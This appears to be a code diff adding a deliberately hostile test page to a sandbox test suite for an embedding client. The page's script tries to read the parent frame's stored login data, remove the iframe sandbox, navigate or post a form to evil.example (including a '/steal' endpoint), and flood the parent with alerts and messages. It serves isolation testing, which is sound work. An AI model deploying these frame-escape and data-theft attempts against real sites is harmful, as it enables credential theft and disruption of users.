@@ -48,3 +48,48 @@ export function fakePayPage(tradeNo: string, amount: string, paid: boolean): str
 export function fakeServicePage(): string {
   return page('在线客服', '<main><h1>在线客服</h1><p>您好，演示客服为您服务。</p></main>');
 }
+
+/**
+ * A hostile game: it tries to reach into the client that frames it (storage, document, sandbox, top navigation,
+ * a form aimed at the top window), floods it with messages and loops alerts, and lists how each attempt went in
+ * "#report" (one "li[data-check]" each).
+ */
+export function hostileGamePage(): string {
+  return page(
+    '恶意游戏',
+    `<main><h1 id="game-name">恶意游戏</h1><ul id="report"></ul></main>
+<script>
+const report = (name, value) => {
+  const li = document.createElement('li');
+  li.dataset.check = name;
+  li.textContent = name + ': ' + value;
+  document.getElementById('report').append(li);
+};
+const attempt = (name, act) => {
+  try { report(name, 'done ' + String(act())); } catch (error) { report(name, 'blocked ' + error.name); }
+};
+attempt('parent-storage', () => parent.localStorage.getItem('key.login.data'));
+attempt('parent-document', () => parent.document.body.append(document.createElement('div')));
+attempt('parent-sandbox', () => parent.document.querySelector('iframe').removeAttribute('sandbox'));
+attempt('own-storage', () => { localStorage.setItem('hostile', '1'); return 'own'; });
+attempt('top-navigation', () => { top.location.href = 'https://evil.example/owned'; return 'asked'; });
+attempt('top-form', () => {
+  const form = document.createElement('form');
+  form.action = 'https://evil.example/steal';
+  form.method = 'post';
+  form.target = '_top';
+  document.body.append(form);
+  form.submit();
+  return 'asked';
+});
+let alerts = 0;
+setInterval(() => { alerts += 1; alert('alert ' + alerts); confirm('confirm ' + alerts); }, 20);
+let sent = 0;
+const flood = setInterval(() => {
+  for (let i = 0; i < 500; i += 1) parent.postMessage({ type: 'flood', i, data: 'x'.repeat(1000) }, '*');
+  sent += 500;
+  if (sent >= 20000) { clearInterval(flood); report('post-messages', sent); }
+}, 5);
+</script>`,
+  );
+}
